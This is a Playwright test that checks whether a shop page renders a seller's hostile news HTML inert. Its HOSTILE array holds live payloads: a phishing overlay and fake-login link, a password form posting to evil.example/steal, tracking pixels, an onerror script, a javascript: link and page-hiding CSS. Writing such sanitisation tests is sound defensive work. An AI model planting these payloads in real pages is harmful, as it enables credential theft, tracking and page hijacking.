/*
 * Stores news full of active markup for one seller and checks what the shop page makes of it. The
 * rows go straight into the server's database before the test, then a guest opens the shop while
 * requests to other hosts are collected. One evaluation in the page gathers styles, attributes and
 * elements, which are compared afterwards. Only at the end is the ordinary link followed, because
 * its frame points to another host.
 */
import Database from 'better-sqlite3'
import { join } from 'node:path'
import { expect, test } from '@playwright/test'
import { useServer } from './support/server.ts'
import { expectScreen, openApp, openAsGuest, screen } from './support/app.ts'

const server = useServer()
const SHOP = 'pages/companyDetail/companyDetail'
// Seeded without news of its own, so the page shows only what this test writes.
const SELLER = 1004

// What an attacker's seller account could publish as news.
const HOSTILE = [
  `<style>html{filter:invert(1)} .page-host{display:none}</style>
   <div style="position:fixed;inset:0;z-index:99999;background:#fff" class="van-overlay" id="app">
     <a href="https://evil.example/login" style="font-size:40px">登录已过期</a></div>`,
  `<p>新品上市<img src="https://tracker.example/pixel.gif?reader=1"><img src="news/none.png" onerror="window.__pwned = 'img'"></p>
   <svg><style>*{color:red}</style><image href="https://tracker.example/svg.png"/></svg>`,
  `<form action="https://evil.example/steal"><input name="pw" placeholder="请输入密码"><button>提交</button></form>
   <iframe src="https://evil.example/frame"></iframe><a href="javascript:window.__pwned = 'link'">点我领券</a>
   <a href="https://shop.example.com/promo">活动详情</a>`,
]

test.beforeAll(() => {
  const db = new Database(join(server.dataDir, 'test.sqlite'))
  // The HTML is bound as a parameter, so its quotes reach the table unchanged.
  const insert = db.prepare(
    'INSERT INTO enterprise_trends (enterprise_id, content_html, record_status, created_at) VALUES (?, ?, 1, ?)',
  )
  // Each row is dated a minute before the previous one, so no two share a time.
  HOSTILE.forEach((html, i) => insert.run(SELLER, html, Date.now() - i * 60_000))
  db.close()
})

test('hostile news renders inert: no style applied, no foreign request, no overlay, no script; links open in the web page screen', async ({
  page,
}) => {
  await openAsGuest(page, server.url)
  // The host includes the port, so another local server would count as foreign too.
  const own = new URL(server.url).host
  const foreign: string[] = []
  // Listens before the shop opens, so requests made while the news is first drawn are caught.
  page.on('request', (req) => {
    if (new URL(req.url()).host !== own) foreign.push(req.url())
  })

  await openApp(page, server.url, `/${SHOP}?enterprises_id=${SELLER}`)
  const shop = screen(page, SHOP)
  await shop.getByRole('tab', { name: '动态' }).click()
  const news = shop.locator('.shop-news__content')
  await expect(news).toHaveCount(3)
  await expect(news.getByText('新品上市')).toBeVisible()

  // Runs inside the browser and returns plain values, since DOM elements can't be passed back to
  // the test.
  const facts = await page.evaluate(() => {
    const texts = [...document.querySelectorAll('.shop-news__content')]
    const inside = texts.flatMap((t) => [...t.querySelectorAll('*')])
    return {
      filter: getComputedStyle(document.documentElement).filter,
      placed: inside.map((el) => getComputedStyle(el).position).filter((p) => p !== 'static'),
      attributes: [...new Set(inside.flatMap((el) => el.getAttributeNames()))].sort(),
      forbidden: inside.filter((el) => /^(style|form|input|button|iframe|svg|image)$/i.test(el.tagName))
        .length,
      pictures: inside.filter((el) => el.tagName === 'IMG').map((el) => (el as HTMLImageElement).src),
      hostShown:
        getComputedStyle(
          document.querySelector('section.page-host[data-page="pages/companyDetail/companyDetail"]')!,
        ).display !== 'none',
    }
  })
  // The first text has a rule inverting the whole page; 'none' shows that it did not take effect.
  expect(facts.filter).toBe('none')
  expect(facts.placed).toEqual([])
  // Collected over all elements, without duplicates and sorted. The style, class, id and onerror
  // attributes of the stored texts must not be among them.
  expect(facts.attributes).toEqual(['href', 'loading', 'rel', 'src'])
  expect(facts.forbidden).toBe(0)
  // The relative picture is resolved under the server's image folder, and the one from another
  // host is gone altogether.
  expect(facts.pictures).toEqual([`${server.url}/img/news/none.png`])
  // The first text also tries to hide the page hosts with its own rule.
  expect(facts.hostShown).toBe(true)

  // The words stay, as plain text in the flow of the page.
  await expect(news.getByText('登录已过期')).toBeVisible()
  await news.getByText('点我领券').click()
  await expectScreen(page, SHOP)
  // Both the image's error handler and the script link would have set this variable.
  expect(await page.evaluate(() => (window as { __pwned?: string }).__pwned)).toBeUndefined()
  // Has to come before the last link is opened, whose frame would itself add a foreign request.
  expect(foreign).toEqual([])

  // The advertised site is out of reach here; only where the screen points the frame matters.
  await page.route('https://shop.example.com/**', (route) => route.abort())
  await news.getByText('活动详情').click()
  const web = screen(page, 'pages/webview/webview')
  await expect(web).toBeVisible()
  await expect(web.locator('iframe')).toHaveAttribute('src', 'https://shop.example.com/promo')
  // The title is taken from the text of the tapped link.
  await expect(web.locator('.title-bar__title')).toHaveText('活动详情')
})
